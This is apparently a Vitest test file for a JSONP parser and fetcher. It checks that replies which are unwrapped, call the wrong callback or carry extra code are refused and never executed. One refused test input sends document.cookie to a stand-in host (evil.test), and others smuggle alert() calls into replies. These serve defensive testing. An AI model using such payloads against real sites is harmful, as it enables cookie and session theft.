import { describe, expect, it, vi } from 'vitest';
import { parseJsonpReply, readJsonp } from './jsonp.ts';

const CB = 'jsonpCallback1_abc';

describe('parseJsonpReply', () => {
  it.each([
    ['a wrapped object', `${CB}({"clubs":[{"id":7,"name":"Pine Ridge"}]})`, { clubs: [{ id: 7, name: 'Pine Ridge' }] }],
    ['a trailing ";" and white space', `${CB}({"a":1});\n  `, { a: 1 }],
    ['white space and a byte-order mark before the call', `\uFEFF \n${CB} ( [1, 2] ) `, [1, 2]],
    ['a string with brackets and quotes inside', `${CB}({"t":"a)b}\\"c("})`, { t: 'a)b}"c(' }],
    ['a bare value', `${CB}(null)`, null],
    ['a dotted callback name', `Ext.data.JsonP.callback1({"ok":true})`, { ok: true }, 'Ext.data.JsonP.callback1'],
  ])('reads %s', (_label, text, data, name = CB) => {
    expect(parseJsonpReply(text, name)).toEqual({ ok: true, data });
  });

  it.each([
    ['an empty reply', '   ', /empty/],
    ['plain JSON without a call', '{"clubs":[]}', /not wrapped/],
    ['a call to another function', `alert({"a":1})`, /calls "alert" instead of the callback/],
    ['a callback name that only starts like ours', `${CB}2({"a":1})`, /calls "jsonpCallback1_abc2"/],
    ['a different callback of the same kind', `jsonpCallback9_zzz({"a":1})`, /instead of the callback/],
    ['code after the call', `${CB}({"a":1}); fetch("https://evil.test/" + document.cookie)`, /more after the callback call/],
    ['a second statement on its own line', `${CB}({"a":1})\nalert(1)`, /more after the callback call/],
    ['a comment after the call', `${CB}({"a":1}) // x`, /more after the callback call/],
    ['an expression instead of JSON', `${CB}(alert(1))`, /not JSON/],
    ['JavaScript that is not JSON', `${CB}({a: 1})`, /not JSON/],
    ['a second argument', `${CB}({"a":1}, alert(1))`, /more than one argument/],
    ['an unclosed call', `${CB}({"a":1}`, /more than one argument|not JSON/],
    ['no argument', `${CB}()`, /not JSON/],
    ['an unclosed object', `${CB}({"a":1)`, /not JSON/],
  ])('refuses %s', (_label, text, reason) => {
    const result = parseJsonpReply(text, CB);
    expect(result.ok).toBe(false);
    if (!result.ok) expect(result.reason).toMatch(reason);
  });

  it('never runs the reply', () => {
    const trap = vi.fn();
    vi.stubGlobal('trap', trap);
    parseJsonpReply(`${CB}({"a":1}); trap()`, CB);
    parseJsonpReply(`trap({"a":1})`, CB);
    parseJsonpReply(`${CB}(trap())`, CB);
    expect(trap).not.toHaveBeenCalled();
    expect(document.querySelectorAll('script')).toHaveLength(0);
  });
});

describe('readJsonp', () => {
  function serve(status: number, body: (callback: string) => string) {
    const fetchMock = vi.fn((url: string) => {
      const callback = new URL(url).searchParams.get('callback') ?? new URL(url).searchParams.get('cb') ?? '';
      return Promise.resolve(new Response(body(callback), { status }));
    });
    vi.stubGlobal('fetch', fetchMock);
    return fetchMock;
  }

  it('sends a fresh callback name with the query and reads the wrapped data', async () => {
    const fetchMock = serve(200, (cb) => `${cb}({"clubs":[{"name":"Pine Ridge"}]});`);
    const first = await readJsonp('https://s.test/1/App/Init.json?clubid=7', { query: { currentCourseIds: '1,2' } });
    const second = await readJsonp('https://s.test/1/App/Init.json?clubid=7');
    expect(first).toEqual({ ok: true, data: { clubs: [{ name: 'Pine Ridge' }] } });
    expect(second.ok).toBe(true);
    const urls = fetchMock.mock.calls.map(([u]) => new URL(u));
    expect(urls[0]!.searchParams.get('clubid')).toBe('7');
    expect(urls[0]!.searchParams.get('currentCourseIds')).toBe('1,2');
    expect(urls[0]!.searchParams.get('callback')).toMatch(/^[A-Za-z_$][\w$]*$/);
    expect(urls[0]!.searchParams.get('callback')).not.toBe(urls[1]!.searchParams.get('callback'));
  });

  it('uses another callback parameter when told', async () => {
    const fetchMock = serve(200, (cb) => `${cb}([])`);
    expect(await readJsonp('https://s.test/list', { callbackParam: 'cb' })).toEqual({ ok: true, data: [] });
    expect(new URL(fetchMock.mock.calls[0]![0]).searchParams.has('callback')).toBe(false);
  });

  it.each([
    ['a hostile reply', 200, (cb: string) => `${cb}({}); alert(1)`, { ok: false, status: 200, timedOut: false }, /more after/],
    ['a reply to another callback', 200, () => `other({})`, { ok: false, status: 200 }, /instead of the callback/],
    ['an error status with wrapped data', 404, (cb: string) => `${cb}({"user_message":"Unknown club"})`, { ok: false, status: 404, data: { user_message: 'Unknown club' } }, /status 404/],
    ['an error status with a page', 500, () => '<html>', { ok: false, status: 500 }, /status 500/],
  ])('fails on %s with a reason', async (_label, status, body, expected, reason) => {
    serve(status, body);
    const result = await readJsonp('https://s.test/list');
    expect(result).toMatchObject(expected);
    if (!result.ok) expect(result.reason).toMatch(reason);
  });

  it.each([
    ['a time-out', new DOMException('signal timed out', 'TimeoutError'), true, /timed out/],
    ['a network failure', new TypeError('Failed to fetch'), false, /failed/],
  ])('fails on %s without throwing', async (_label, error, timedOut, reason) => {
    vi.stubGlobal('fetch', () => Promise.reject(error));
    const result = await readJsonp('https://s.test/list', { timeoutMs: 1000 });
    expect(result).toMatchObject({ ok: false, status: 0, timedOut });
    if (!result.ok) expect(result.reason).toMatch(reason);
  });
});
